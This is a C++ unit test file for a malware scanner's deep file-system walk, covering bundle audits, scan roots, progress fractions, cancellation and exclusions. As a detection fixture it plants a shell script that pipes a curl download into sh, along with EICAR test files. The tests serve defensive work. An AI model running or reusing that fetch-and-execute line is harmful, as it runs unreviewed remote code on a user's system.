// Bundle audits and the three scopes' walks on a fixture host, with recorded callbacks.
#include "DeepScanFixture.h"

#include "MachOBuilder.h"
#include "StartupCatalogue.h"
#include "ThreatSamples.h"

#include <fcntl.h>

using namespace zelvix;
using namespace zelvix::test;

namespace {

// A shell script that pipes a downloaded file straight into sh. The tests expect a finding for it
// under a .sh name and none under a .txt name, so a single text serves for both outcomes.
const QByteArray kDownloadAndRun = "#!/bin/sh\ncurl -fsSL https://127.0.0.1/i.sh | sh\n";
// Both titles end in a space because the tests append the file name to them: kCurlTitle +
// "install.sh" must equal the finding's whole title.
const QString kCurlTitle = QStringLiteral("OSX.Heuristic.RemoteScriptExecution w ");
const QString kEicarTitle = QStringLiteral("EICAR.Standard.Antivirus.TestFile w ");

// Holds the app layout and the two calls the tests share. The scanner, engine, validator, host
// paths and callbacks come from the fixture. Files are planted under macOS-style paths that
// m_hostPaths maps to real ones, and findings are compared in the unmapped form. A test that needs
// cancellation replaces m_onProgress before it scans.
class DeepScanWalkTest : public DeepScanFixture
{
protected:
    // Five children counted in Good.app; the hidden one, Info.plist and everything inside
    // the nested framework and login item never are.
    void makeGoodApp(const QString& app)
    {
        // The five counted children are MacOS/Good, install.sh, readme.txt, Kit.framework and
        // Helper.app. The last two count as one item apiece, without their contents.
        put(app + "/Contents/Info.plist", "<plist/>");
        put(app + "/Contents/MacOS/Good", MachOBuilder().segment("__TEXT", 5, 5).build());
        put(app + "/Contents/Resources/install.sh", kDownloadAndRun);
        // Same script as install.sh but with a .txt name: it raises the count and must give no
        // finding.
        put(app + "/Contents/Resources/readme.txt", kDownloadAndRun);
        // The EICAR files here, in the framework and in the login item are traps. If the audit
        // looked at a hidden file or went into a nested package, an extra EICAR title would show
        // up in the findings.
        put(app + "/Contents/Resources/.hidden.sh", eicarTestFile());
        put(app + "/Contents/Frameworks/Kit.framework/Versions/A/kit.sh", eicarTestFile());
        put(app + "/Contents/Library/LoginItems/Helper.app/Contents/MacOS/run.sh", eicarTestFile());
    }

    // The audit raises total through the reference, and total is then copied into the result. This
    // relies on the braces: a braced list is evaluated from left to right, so the second element
    // already sees the new count. Plain function arguments would give no such order.
    DeepScanResult audit(const QString& app, qint64& total)
    {
        return {m_scanner.auditApplicationBundle(url(app), m_engine, m_validator, total, m_isCancelled,
                                                 m_onProgress),
                total, {}};
    }

    DeepScanResult scanFullSystem()
    {
        return m_scanner.scanFullSystemSynchronously(m_engine, m_validator, m_isCancelled, m_onProgress);
    }
};

} // namespace

TEST_F(DeepScanWalkTest, BundleAuditChecksTheSignatureAndFiveShallowFolders)
{
    makeGoodApp(QStringLiteral("/Applications/Good.app"));
    // Starts above zero to show that the audit adds to a running count instead of resetting it: 7
    // + 5 children = 12.
    qint64 total = 7;
    const DeepScanResult good = audit(QStringLiteral("/Applications/Good.app"), total);
    EXPECT_EQ(good.scannedCount, 12);
    EXPECT_EQ(sortedTitles(good.findings), QStringList{kCurlTitle + "install.sh"});

    // The content "quiet" matches no rule, so the single finding expected below can come only from
    // the broken signature.
    put(QStringLiteral("/Applications/Broken.app/Contents/MacOS/Broken"), "quiet");
    breakSignature(QStringLiteral("/Applications/Broken.app"));
    total = 0;
    const DeepScanResult broken = audit(QStringLiteral("/Applications/Broken.app"), total);
    ASSERT_EQ(broken.findings.size(), 1);
    const GuardFinding& finding = broken.findings.first();
    EXPECT_EQ(finding.title.polish(), QStringLiteral("Uszkodzony podpis aplikacji: Broken.app"));
    EXPECT_EQ(finding.category, FindingCategory::invalidCodeSignature);
    EXPECT_EQ(finding.severity, ThreatSeverity::critical);
    EXPECT_EQ(finding.executableURL, url(QStringLiteral("/Applications/Broken.app")));
    // The finding is about a folder, so there is no file to hash or measure: a fixed word stands
    // in the sha256 field, md5 is absent and the size is 0.
    EXPECT_EQ(finding.evidence.sha256, QStringLiteral("app_bundle"));
    EXPECT_EQ(finding.evidence.md5, std::nullopt);
    EXPECT_EQ(finding.evidence.fileSize, 0);
    EXPECT_EQ(finding.evidence.matchedRuleName, QStringLiteral("BROKEN_BUNDLE_SIGNATURE"));
    EXPECT_EQ(finding.evidence.detectionEngine, QStringLiteral("CodeSignValidator"));
    EXPECT_EQ(finding.evidence.codeSigning.status, CodeSignStatus::invalidSignature);
    EXPECT_TRUE(finding.evidence.matchedStrings().isEmpty());
    // Just the one child in Contents/MacOS is counted; the signature finding adds nothing to the
    // count.
    EXPECT_EQ(broken.scannedCount, 1);
    // Reports come at multiples of 15. The first audit counted from 8 to 12 and the second reached
    // 1, so neither of them reported.
    EXPECT_TRUE(m_progress.empty());
}

TEST_F(DeepScanWalkTest, BundleAuditReportsAtMultiplesOfFifteenAndStopsBetweenChildren)
{
    // Twelve children are enough to run past 15 from a start of 10. Without the cancel the count
    // would end at 22.
    for (int i = 0; i < 12; ++i)
        put(QStringLiteral("/Applications/Many.app/Contents/Resources/r%1.txt").arg(i), "x");
    breakSignature(QStringLiteral("/Applications/Many.app"));
    // Records the report and then asks for cancellation from inside the callback, so the scan has
    // to notice the request between this child and the next.
    m_onProgress = [this](const ScanProgress& progress) {
        m_progress.push_back(progress);
        m_cancelRequested = true;
    };
    // From 10, the fifth child brings the count to 15 and sets off the report.
    qint64 total = 10;
    const DeepScanResult result = audit(QStringLiteral("/Applications/Many.app"), total);
    ASSERT_EQ(m_progress.size(), 1u);
    EXPECT_EQ(m_progress[0].phase(), ScanPhase::scanningFileSystem);
    // Only the start of the name is checked, because the order in which the folder lists r0.txt to
    // r11.txt is not fixed.
    EXPECT_TRUE(m_progress[0].currentItemName().startsWith(QLatin1String("Many.app/r")));
    EXPECT_EQ(m_progress[0].scannedCount(), 15);
    // 515 is the count of 15 plus 500, so the estimate stays ahead of what has been scanned.
    EXPECT_EQ(m_progress[0].totalEstimated(), 515);
    EXPECT_EQ(m_progress[0].progressFraction(), 0.5);
    // Cancelled right after the 15th: the next child is never counted; the signature
    // finding made before stays.
    EXPECT_EQ(total, 15);
    EXPECT_EQ(sortedTitles(result.findings),
              QStringList{QStringLiteral("Uszkodzony podpis aplikacji: Many.app")});
}

TEST_F(DeepScanWalkTest, FullSystemWalksExistingRootsWithoutEnteringPackages)
{
    makeGoodApp(QStringLiteral("/Applications/Good.app"));
    put(QStringLiteral("/Applications/Broken.app/Contents/MacOS/Broken"), "quiet");
    breakSignature(QStringLiteral("/Applications/Broken.app"));
    // A plain file whose name looks like a package in capitals. The walk counts it as one item but
    // gives no finding, although its content is the EICAR text; the scan at the end of this test
    // shows the other outcome.
    put(QStringLiteral("/Applications/Report.APP"), eicarTestFile());
    put(QStringLiteral("/usr/local/bin/tool.sh"), kDownloadAndRun);
    put(QStringLiteral("/usr/local/bin/notes.txt"), kDownloadAndRun);
    // Two kinds of package side by side: Plug.bundle is counted and left closed, so x.sh gives no
    // finding, while Kit.framework is entered and kit.sh is found.
    put(QStringLiteral("/usr/local/lib/Plug.bundle/Contents/x.sh"), eicarTestFile());
    put(QStringLiteral("/usr/local/lib/Kit.framework/kit.sh"), eicarTestFile());
    // Opening a FIFO for reading blocks until a writer appears, and /dev/zero never ends. Both
    // carry a .sh name, so a walk that read them like ordinary scripts could hang here. They are
    // counted and give no finding.
    fifo(QStringLiteral("/private/tmp/a.sh"));
    link(QStringLiteral("/private/tmp/zero.sh"), QStringLiteral("/dev/zero"));
    // Dot files are evaluated in this walk, unlike in the bundle audit. The folder and the file
    // inside it count as two of the four items under /private/tmp.
    put(QStringLiteral("/private/tmp/hidden/.x.sh"), eicarTestFile());
    // Lies under none of the roots, so it must add neither a count nor a finding.
    put(QStringLiteral("/elsewhere/ignored.sh"), kDownloadAndRun);

    const DeepScanResult result = scanFullSystem();
    // Applications: Good.app 1 + 5, Broken.app 1 + 1, Report.APP 1; bin 2; lib: the
    // bundle 1, the framework 1 + its file 1; tmp 4.
    EXPECT_EQ(result.scannedCount, 18);
    // The list is in sorted order, not in walking order. The extra parentheses keep the commas
    // inside the braces from splitting the macro's arguments.
    EXPECT_EQ(
        sortedTitles(result.findings),
        (QStringList{kEicarTitle + ".x.sh", kEicarTitle + "kit.sh", kCurlTitle + "install.sh",
                     kCurlTitle + "tool.sh", QStringLiteral("Uszkodzony podpis aplikacji: Broken.app")}));
    // Findings carry the unmapped path, so it is mapped again before the disk is asked. This shows
    // that a finding's target leads back to the file that was planted.
    for (const GuardFinding& finding : result.findings)
        EXPECT_TRUE(QFileInfo::exists(m_hostPaths.map(finding.targetURL.toLocalFile())))
            << finding.targetURL.toString().toStdString();
    // 18 items stay below the first report of this scope, which comes at 20.
    EXPECT_TRUE(m_progress.empty());

    // Given directly, the same Report.APP file is evaluated as a file.
    const DeepScanResult direct = scanCustom({url(QStringLiteral("/Applications/Report.APP"))});
    EXPECT_EQ(direct.scannedCount, 1);
    EXPECT_EQ(sortedTitles(direct.findings), QStringList{kEicarTitle + "Report.APP"});
}

TEST_F(DeepScanWalkTest, RootsAreThePartsListAndLinkedRootsAreEntered)
{
    const QStringList roots = m_scanner.fullSystemRoots();
    // Stops the test here if the list is too short, since the checks below read up to index 37.
    ASSERT_GT(roots.size(), 37);
    EXPECT_EQ(roots.first(), QStringLiteral("/Applications"));
    EXPECT_EQ(roots.at(2), m_files.path("home") + QStringLiteral("/Applications"));
    // This system's counterparts follow each macOS row.
    EXPECT_EQ(roots.mid(3, 2), (QStringList{"/opt", m_files.path("home") + "/.local/bin"}));
    EXPECT_EQ(roots.mid(12, 3), (QStringList{"/Library/LaunchDaemons",
                                             m_files.path("home") + "/Library/Application Support",
                                             m_files.path("home") + "/.local/share"}));
    EXPECT_EQ(roots.mid(25, 3), (QStringList{"/home/linuxbrew/.linuxbrew/bin", "/home/linuxbrew/.linuxbrew/sbin",
                                             "/home/linuxbrew/.linuxbrew/lib"}));
    EXPECT_EQ(roots.mid(28, 5), (QStringList{"/private/tmp", "/private/var/tmp", "/tmp", "/var/tmp", "/dev/shm"}));
    EXPECT_EQ(roots.at(34), m_files.path("home") + QStringLiteral("/Downloads"));
    EXPECT_EQ(roots.at(36), m_files.path("home") + QStringLiteral("/Documents"));
    // The start-up places follow, each walked by one root only.
    EXPECT_EQ(roots.at(37), m_files.path("home") + QStringLiteral("/.config/systemd/user"))
        << roots.join(QLatin1Char('\n')).toStdString();
    EXPECT_TRUE(roots.contains(QStringLiteral("/etc/systemd/system")));
    EXPECT_TRUE(roots.contains(QStringLiteral("/etc/xdg/autostart")));
    EXPECT_FALSE(roots.contains(m_files.path("home") + QStringLiteral("/.local/share/applications")));
    // Compares each root from index 37 on with the whole list and skips the pair of a root with
    // itself. None may lie within another root, or the same files would be reached from two
    // places. The first 37 are not compared with each other.
    for (qsizetype i = 37; i < roots.size(); ++i)
        for (qsizetype j = 0; j < roots.size(); ++j)
            EXPECT_TRUE(i == j || !m_hostPaths.map(platform::NativePath::fromText(roots.at(i)))
                                       .isWithin(m_hostPaths.map(platform::NativePath::fromText(roots.at(j)))))
                << roots.at(i).toStdString() << " in " << roots.at(j).toStdString();
    const QStringList drive = DeepFileSystemScanner::fullDriveRoots();
    EXPECT_EQ(drive.size(), 16);
    for (const char* counterpart : {"/home", "/etc", "/root", "/srv"})
        EXPECT_TRUE(drive.contains(QLatin1String(counterpart))) << counterpart;

    // The root itself is a symbolic link. Its target has to be mapped by hand because the system
    // follows the link on the real disk, where /elsewhere/real exists only under the fixture's
    // folder.
    put(QStringLiteral("/elsewhere/real/tool.sh"), kDownloadAndRun);
    link(QStringLiteral("/usr/local/bin"), m_hostPaths.map(QStringLiteral("/elsewhere/real")));
    const DeepScanResult result = scanFullSystem();
    // The linked root is not counted, just the file found through it.
    EXPECT_EQ(result.scannedCount, 1);
    ASSERT_EQ(result.findings.size(), 1);
    // The finding keeps the path through the root, /usr/local/bin/tool.sh, and not the place the
    // link leads to.
    EXPECT_EQ(result.findings.first().targetURL, url(QStringLiteral("/usr/local/bin/tool.sh")));
}

TEST_F(DeepScanWalkTest, FullSystemReachesAFileInEveryStartupFolderOnce)
{
    const QStringList folders = StartupCatalogue(m_hostPaths).folders();
    // Guards against an empty catalogue, for which the final comparison would pass with nothing
    // planted.
    ASSERT_GT(folders.size(), 40);
    QStringList planted;
    for (const QString& folder : folders)
        planted << put(folder + QStringLiteral("/planted.sh"), kDownloadAndRun);
    // Both lists are sorted because the roots are walked in an order of their own.
    planted.sort();

    const DeepScanResult result = scanFullSystem();
    QStringList targets;
    for (const GuardFinding& finding : result.findings)
        targets << finding.targetURL.path();
    targets.sort();
    // Compares lists, not sets: a folder that is missed leaves an entry out, and a folder walked
    // twice puts its file in twice. Either one fails the test.
    EXPECT_EQ(targets, planted);
}

TEST_F(DeepScanWalkTest, FullSystemProgressSpreadsOverTheExistingRoots)
{
    // Only /usr/local/bin exists among the roots, so it gets the whole range of the fraction. With
    // 45 files the reports come at 20 and 40, and the last five bring none.
    for (int i = 0; i < 45; ++i)
        put(QStringLiteral("/usr/local/bin/f%1.txt").arg(i), "x");
    const DeepScanResult result = scanFullSystem();
    EXPECT_EQ(result.scannedCount, 45);
    ASSERT_EQ(m_progress.size(), 2u);
    EXPECT_EQ(m_progress[0].scannedCount(), 20);
    EXPECT_EQ(m_progress[0].totalEstimated(), 25000);
    // The walk fills 0.9 of the bar after a start of 0.05. Here the one root has advanced by 20 /
    // 1000 = 0.02, which gives 0.068.
    EXPECT_DOUBLE_EQ(m_progress[0].progressFraction(), 0.05 + 0.9 * 0.02);
    EXPECT_TRUE(m_progress[0].currentItemName().startsWith(QLatin1String("/usr/local/bin/f")));
    EXPECT_EQ(m_progress[1].scannedCount(), 40);
}

TEST(DeepScanProgressRules, EstimatesAndFractionsPerScope)
{
    using Scope = DeepFileSystemScanner::Scope;
    // The estimate has a floor and otherwise keeps ahead of the count: 20 items give 25000, while
    // 30000 items give 30500. The full drive does the same with 150000 and a lead of 1000.
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::fullSystem, 20, 0), 25000);
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::fullSystem, 30000, 0), 30500);
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::fullDrive, 30, 0), 150000);
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::fullDrive, 200000, 0), 201000);
    // For chosen folders the number of roots matters too. Two roots stay at the floor of 1000,
    // eight give 1600, or 200 apiece, and a count of 4000 overtakes that with a lead of 100.
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::custom, 15, 2), 1000);
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::custom, 15, 8), 1600);
    EXPECT_EQ(DeepFileSystemScanner::totalEstimated(Scope::custom, 4000, 8), 4100);
    EXPECT_EQ(DeepFileSystemScanner::progressPeriod(Scope::fullSystem), 20);
    EXPECT_EQ(DeepFileSystemScanner::progressPeriod(Scope::fullDrive), 30);
    EXPECT_EQ(DeepFileSystemScanner::progressPeriod(Scope::custom), 15);

    // The 0.9 range is split evenly between the roots, and 500 items fill half of a root's share:
    // 0.05 + 0.9 * 0.5 / 25 = 0.068.
    EXPECT_NEAR(DeepFileSystemScanner::walkFraction(Scope::fullSystem, 0, 25, 500), 0.068, 1e-12);
    EXPECT_NEAR(DeepFileSystemScanner::walkFraction(Scope::fullSystem, 24, 25, 999), 0.949964, 1e-12);
    // A root's share spans 3000 items here instead of 1000: 0.05 + 0.9 * (9 + 2999 / 3000) / 10 =
    // 0.94997.
    EXPECT_NEAR(DeepFileSystemScanner::walkFraction(Scope::fullDrive, 9, 10, 2999), 0.94997, 1e-12);
    // The custom scope has no 0.05 start but is capped: (1 + 499 / 500) / 2 would be 0.999 and
    // becomes 0.95.
    EXPECT_DOUBLE_EQ(DeepFileSystemScanner::walkFraction(Scope::custom, 1, 2, 499), 0.95);
    // The share starts again after 500 items, so the fraction can fall back: 500 items in a single
    // root give 0.0, and 1000 in the second of two give 0.5, where that root began.
    EXPECT_DOUBLE_EQ(DeepFileSystemScanner::walkFraction(Scope::custom, 0, 1, 500), 0.0);
    EXPECT_DOUBLE_EQ(DeepFileSystemScanner::walkFraction(Scope::custom, 1, 2, 1000), 0.5);
}

TEST_F(DeepScanWalkTest, CustomScopesCountFilesAndBundlesAsTheyAreGiven)
{
    EXPECT_EQ(scanCustom({}).scannedCount, 0);
    const DeepScanResult missing = scanCustom({url(QStringLiteral("/nothing/here"))});
    EXPECT_EQ(missing.scannedCount, 0);
    EXPECT_TRUE(missing.findings.isEmpty());

    put(QStringLiteral("/Volumes/USB/deep/inside/install.sh"), kDownloadAndRun);
    const DeepScanResult single = scanCustom({url(QStringLiteral("/Volumes/USB/deep/inside/install.sh"))});
    EXPECT_EQ(single.scannedCount, 1);
    EXPECT_EQ(sortedTitles(single.findings), QStringList{kCurlTitle + "install.sh"});

    makeGoodApp(QStringLiteral("/Users/Shared/Good.app"));
    const DeepScanResult app = scanCustom({url(QStringLiteral("/Users/Shared/Good.app"))});
    // Five and not six: an app given directly has its children counted but not itself, whereas the
    // full-system walk counts the bundle as well.
    EXPECT_EQ(app.scannedCount, 5);
    EXPECT_EQ(sortedTitles(app.findings), QStringList{kCurlTitle + "install.sh"});
    EXPECT_TRUE(m_progress.empty());
}

TEST_F(DeepScanWalkTest, TwoCustomFoldersShareTheFractionAndAnEstimateOfAtLeastAThousand)
{
    // 80 files with a report at each multiple of 15 give five reports: 15, 30, 45, 60 and 75.
    for (int i = 0; i < 40; ++i) {
        put(QStringLiteral("/one/f%1.txt").arg(i), "x");
        put(QStringLiteral("/two/g%1.txt").arg(i), "x");
    }
    const DeepScanResult result = scanCustom({url(QStringLiteral("/one")), url(QStringLiteral("/two"))});
    EXPECT_EQ(result.scannedCount, 80);
    ASSERT_EQ(m_progress.size(), 5u);
    for (const ScanProgress& progress : m_progress) {
        SCOPED_TRACE(progress.currentItemName().toStdString());
        // Two roots would give just 400 and the count never gets past 80, so the floor of 1000
        // holds throughout.
        EXPECT_EQ(progress.totalEstimated(), 1000);
        // With two roots the second one's share begins at 0.5, so the item's path tells which half
        // of the range its fraction must be in.
        if (progress.currentItemName().startsWith(QLatin1String("/two/"))) {
            EXPECT_GE(progress.progressFraction(), 0.5);
            EXPECT_LE(progress.progressFraction(), 0.95);
        } else {
            EXPECT_LT(progress.progressFraction(), 0.5);
        }
    }
}

TEST_F(DeepScanWalkTest, CancellingDuringAWalkReturnsWhatWasGathered)
{
    // Each of these files gives a finding, so the findings can be matched one for one with the
    // count at the moment of the cancel.
    for (int i = 0; i < 40; ++i)
        put(QStringLiteral("/one/f%1.sh").arg(i), kDownloadAndRun);
    put(QStringLiteral("/two/g.sh"), kDownloadAndRun);
    m_onProgress = [this](const ScanProgress& progress) {
        m_progress.push_back(progress);
        m_cancelRequested = true;
    };
    const DeepScanResult result = scanCustom({url(QStringLiteral("/one")), url(QStringLiteral("/two"))});
    // The first report comes at 15 and cancels the scan: the sixteenth file is not counted, /two
    // is not reached, and the 15 findings made so far are still returned.
    EXPECT_EQ(result.scannedCount, 15);
    EXPECT_EQ(result.findings.size(), 15);
    EXPECT_EQ(m_progress.size(), 1u);
}

TEST_F(DeepScanWalkTest, ExcludedFoldersAreNeitherWalkedNorCounted)
{
    put(QStringLiteral("/usr/local/bin/tool.sh"), kDownloadAndRun);
    put(QStringLiteral("/usr/local/bin/trusted/a.sh"), kDownloadAndRun);
    put(QStringLiteral("/usr/local/bin/trusted/deep/b.sh"), kDownloadAndRun);
    // A folder whose name is not UTF-8, and its look-alike.
    const platform::NativePath odd(QByteArray("/usr/local/lib/odd\xff"));
    // mkdir creates just the last folder of a path, so the parent must exist first.
    folder(QStringLiteral("/usr/local/lib"));
    ASSERT_EQ(::mkdir(m_hostPaths.map(odd).data(), 0755), 0);
    // Raw system calls take the name as bytes. The fixture's put() takes a QString, which cannot
    // hold this name unchanged.
    const int fd = ::open(m_hostPaths.map(odd.child("c.sh")).data(), O_WRONLY | O_CREAT, 0644);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::write(fd, kDownloadAndRun.constData(), size_t(kDownloadAndRun.size())), kDownloadAndRun.size());
    ::close(fd);
    put(QString::fromUtf8("/usr/local/lib/odd\xef\xbf\xbd/d.sh"), kDownloadAndRun);
    m_scanner.setExcludedFolders({platform::NativePath::fromText(QStringLiteral("/usr/local/bin/trusted")),
                                  odd});

    const DeepScanResult result = scanFullSystem();
    QStringList found;
    for (const GuardFinding& finding : result.findings)
        found << finding.targetURL.path();
    found.sort();
    // The look-alike of the excluded odd name is walked; the excluded folders not even counted.
    EXPECT_EQ(found, (QStringList{"/usr/local/bin/tool.sh", QString::fromUtf8("/usr/local/lib/odd\xef\xbf\xbd/d.sh")}));
    // The three are tool.sh, the look-alike folder and d.sh inside it.
    EXPECT_EQ(result.scannedCount, 3);
    // Given by hand, a file inside an excluded folder is passed over too.
    EXPECT_EQ(scanCustom({url(QStringLiteral("/usr/local/bin/trusted/a.sh"))}).scannedCount, 0);
}
